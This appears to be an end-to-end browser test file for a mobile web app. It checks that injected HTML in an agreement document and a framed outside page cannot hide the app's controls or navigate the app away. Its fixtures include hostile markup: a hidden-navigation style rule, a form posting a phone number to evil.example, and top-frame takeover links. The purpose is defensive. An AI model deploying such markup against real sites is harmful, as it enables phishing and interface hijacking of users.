// Content from outside the app: an agreement document from the asset host and an outside page in
// the web-view page can show what they hold, but never move or hide the app itself.
import { afterEach, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { openPhone } from './support/browser';
import { useJourney } from './support/journey';
import { gotoPage, layerPaths, openApp, topPagePath } from './support/app';
import { control } from './support/control';

const journey = useJourney({ resetEach: true });
let page: Page;
afterEach(async () => {
  await page?.context().close();
});

const layer = () => page.locator('.page-layer').last();
const top = (path: string) => expect.poll(() => topPagePath(page)).toBe(path);
const putDocument = (file: string, document: unknown) => control(journey.server, 'PUT', `/documents/${file}`, { document });

const HOSTILE_AGREEMENT =
  '<style>.nav-bar, .page-layer { display: none !important; }</style>' +
  '<h3>平台服务协议</h3>' +
  '<form action="https://evil.example/collect" target="_top"><input name="phone" placeholder="手机号"><button>提交</button></form>' +
  '<p style="position:fixed;inset:0;background:#fff">请阅读<a href="https://example.com/terms" target="_top">外部条款</a>。</p>';

describe('an agreement document', () => {
  it('with a style, a form and an outside link keeps the back button and opens the link in the app', async () => {
    await putDocument('license.json', { data: HOSTILE_AGREEMENT });
    page = (await openPhone(journey.browser)).page;
    await openApp(page, journey.server.url);
    const appAddress = page.url().split('#')[0];
    await gotoPage(page, 'sub_user/license', { type: 1 });
    await top('sub_user/license');
    const body = layer().locator('.license-body');
    await expect.poll(() => body.innerText()).toContain('外部条款');

    expect(await layer().getByRole('button', { name: '返回' }).isVisible()).toBe(true);
    expect(await body.locator('style, form, input, button, [style], [target]').count()).toBe(0);
    await body.getByText('提交').click();
    expect(await topPagePath(page)).toBe('sub_user/license');

    await body.getByRole('link', { name: '外部条款' }).click();
    await top('sub_layout/openWebView');
    expect(await layer().locator('iframe.web-view-frame').getAttribute('src')).toBe('https://example.com/terms');
    expect(page.url().split('#')[0]).toBe(appAddress);
    expect(await layerPaths(page)).toEqual(['club', 'sub_user/license', 'sub_layout/openWebView']);
  });
});

describe('the web-view page', () => {
  it('keeps a framed page from moving the app away', async () => {
    // A page on another origin (the server's second loopback name) that tries to take the app over.
    // The framed page tells the app when it is ready and once a tap on its link has been handled.
    await putDocument(
      'takeover.html',
      "<script>parent.postMessage('ready', '*');" +
        "addEventListener('click', () => setTimeout(() => parent.postMessage('tapped', '*')));</script>" +
        '<a href="https://evil.example/" target="_top">离开</a>',
    );
    page = (await openPhone(journey.browser)).page;
    await openApp(page, journey.server.url);
    const appAddress = page.url().split('#')[0];
    const leaving: string[] = [];
    page.on('request', (request) => {
      if (request.isNavigationRequest() && request.frame() === page.mainFrame()) leaving.push(request.url());
    });
    await page.evaluate(() => {
      const heard: unknown[] = [];
      addEventListener('message', (event) => heard.push(event.data));
      Object.assign(window, { __heard: heard });
    });
    // A frame that moved the app away takes this page's scripts with it.
    const heard = () => page.evaluate(() => (window as unknown as { __heard: unknown[] }).__heard).catch(() => ['left']);
    await gotoPage(page, 'sub_layout/openWebView', { url: `http://localhost:${journey.server.port}/data/kelm7/takeover.html` });
    await top('sub_layout/openWebView');
    await expect.poll(heard).toEqual(['ready']);
    // The tap lands where the link is once the page has slid in.
    await layer().evaluate((el) => Promise.all(el.getAnimations({ subtree: true }).map((animation) => animation.finished)));
    await layer().frameLocator('iframe.web-view-frame').getByText('离开').click();
    await expect.poll(heard).not.toEqual(['ready']);
    expect(await heard()).toEqual(['ready', 'tapped']);
    expect(leaving).toEqual([]);
    const sandbox = await layer().locator('iframe.web-view-frame').getAttribute('sandbox');
    expect(sandbox?.split(' ').sort()).toEqual(['allow-forms', 'allow-popups', 'allow-same-origin', 'allow-scripts']);
    expect(page.url().split('#')[0]).toBe(appAddress);
    expect(await topPagePath(page)).toBe('sub_layout/openWebView');
  });
});
